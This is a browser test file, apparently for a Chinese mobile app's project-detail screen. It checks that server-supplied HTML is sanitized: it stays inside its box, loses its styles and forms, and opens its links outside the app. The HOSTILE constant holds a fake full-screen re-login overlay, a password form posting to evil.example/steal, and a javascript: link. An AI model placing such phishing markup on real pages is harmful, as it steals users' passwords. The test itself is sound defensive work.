import { describe, expect, it } from 'vitest';
import { journey, mobilePage, snap } from './harness';


const env = journey();


// A project description that tries to cover the detail screen with a foreign login page.
const HOSTILE =
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#f00" class="van-overlay">' +
  '<p>系统升级，请重新登录</p><a href="https://evil.example/login">立即登录</a>' +
  '<form action="https://evil.example/steal"><input name="password" type="password"><button>登录</button></form></div>' +
  '<p>土地平整，<a href="javascript:alert(1)">详见附件</a></p>';

describe('server markup on the detail screen', () => {
  it('stays inside its box, loses its style and form, and its link opens outside the app', async () => {
    const { page, errors } = await mobilePage(env.browser);
    await page.addInitScript(() => {
      const opened: string[] = [];
      (window as unknown as { __opened: string[] }).__opened = opened;
      window.open = (url?: string | URL) => {
        opened.push(String(url));
        return null;
      };
    });
    await page.route(/\/utr\/data\/info\/proUtrg\?/, async (route) => {
      const response = await route.fetch();
      const body = (await response.json()) as { pro?: Record<string, unknown> };
      if (body.pro) Object.assign(body.pro, { proType: 'base', proDesc: HOSTILE });
      await route.fulfill({ response, json: body });
    });
    await page.goto(`${env.sandbox.url}/#/tab/index`);
    await page.locator('.pro-card').first().click();
    await page.waitForURL(/#\/proUtrgDetail/);
    const box = page.locator('.server-markup-box');
    await box.waitFor();
    await box.scrollIntoViewIfNeeded();
    await snap(page, 'server-markup-detail');

    const seen = await page.evaluate(() => {
      const markup = document.querySelector('.server-markup-box') as HTMLElement;
      const card = markup.closest('section') as HTMLElement;
      const inner = markup.getBoundingClientRect();
      const outer = card.getBoundingClientRect();
      return {
        positioned: [...markup.querySelectorAll('*')].some((e) => getComputedStyle(e).position !== 'static'),
        fullHeight: inner.height >= innerHeight,
        insideCard: inner.left >= outer.left && inner.right <= outer.right && inner.top >= outer.top && inner.bottom <= outer.bottom,
        styled: markup.querySelectorAll('[style], [class], form, input, button').length,
        links: [...markup.querySelectorAll('a')].map((a) => a.getAttribute('href')),
      };
    });
    expect(seen).toEqual({ positioned: false, fullHeight: false, insideCard: true, styled: 0, links: ['https://evil.example/login', null] });

    const before = page.url();
    await box.getByText('立即登录').click();
    await expect.poll(() => page.evaluate(() => (window as unknown as { __opened: string[] }).__opened)).toEqual(['https://evil.example/login']);
    expect(page.url()).toBe(before);
    await box.getByText('详见附件').click();
    expect(await page.evaluate(() => (window as unknown as { __opened: string[] }).__opened)).toEqual(['https://evil.example/login']);
    expect(page.url()).toBe(before);
    expect(errors).toEqual([]);
  });
});
